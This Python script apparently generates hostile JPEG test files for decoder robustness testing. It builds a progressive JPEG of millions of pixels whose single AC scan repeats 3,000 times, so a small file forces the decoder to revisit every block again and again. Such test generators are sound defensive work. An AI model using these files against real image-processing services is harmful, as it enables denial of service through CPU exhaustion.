#!/usr/bin/python3
"""Writes pictures that are small on disk and costly to decode, each the way a hostile file would
make a decoder work: a progressive JPEG whose one scan repeats thousands of times over a picture
of millions of pixels. Usage: make_hostile.py FOLDER
"""
import struct
import sys

folder = sys.argv[1]


def segment(marker, payload):
    return b"\xFF" + bytes([marker]) + struct.pack(">H", len(payload) + 2) + payload


def scan_repeating_jpeg(width, height, repeats):
    """A grey progressive JPEG: one DC scan, then the same AC scan `repeats` times. Each AC scan
    is four end-of-band runs of 16,384 blocks: a few bytes that make the decoder visit every block
    of the picture again."""
    blocks = ((width + 7) // 8) * ((height + 7) // 8)
    assert blocks % 16384 == 0
    out = b"\xFF\xD8"
    out += segment(0xDB, b"\x00" + bytes([1] * 64))  # quantisation table 0, all ones
    out += segment(0xC2, struct.pack(">BHHB", 8, height, width, 1) + b"\x01\x11\x00")
    # DC table 0: one code "0" for difference category 0; AC table 0: one code "0" for EOBRUN 14.
    out += segment(0xC4, b"\x00" + bytes([1] + [0] * 15) + b"\x00")
    out += segment(0xC4, b"\x10" + bytes([1] + [0] * 15) + b"\xE0")
    # DC first scan: one bit "0" per block.
    out += segment(0xDA, b"\x01\x01\x00\x00\x00\x00")
    out += b"\x00" * (blocks // 8)
    # AC first scan over coefficients 1..63: EOBRUN 14 with extra bits 0 = 16,384 blocks, one
    # 15-bit symbol per run, padded with ones.
    bits = "0" * 15 * (blocks // 16384)
    bits += "1" * (-len(bits) % 8)
    data = bytes(int(bits[i:i + 8], 2) for i in range(0, len(bits), 8)).replace(b"\xFF", b"\xFF\x00")
    ac = segment(0xDA, b"\x01\x01\x00\x01\x3F\x00") + data
    out += ac * repeats
    return out + b"\xFF\xD9"


def write(name, data):
    with open(f"{folder}/{name}", "wb") as f:
        f.write(data)


write("scans-3000.jpg", scan_repeating_jpeg(2048, 2048, 3000))
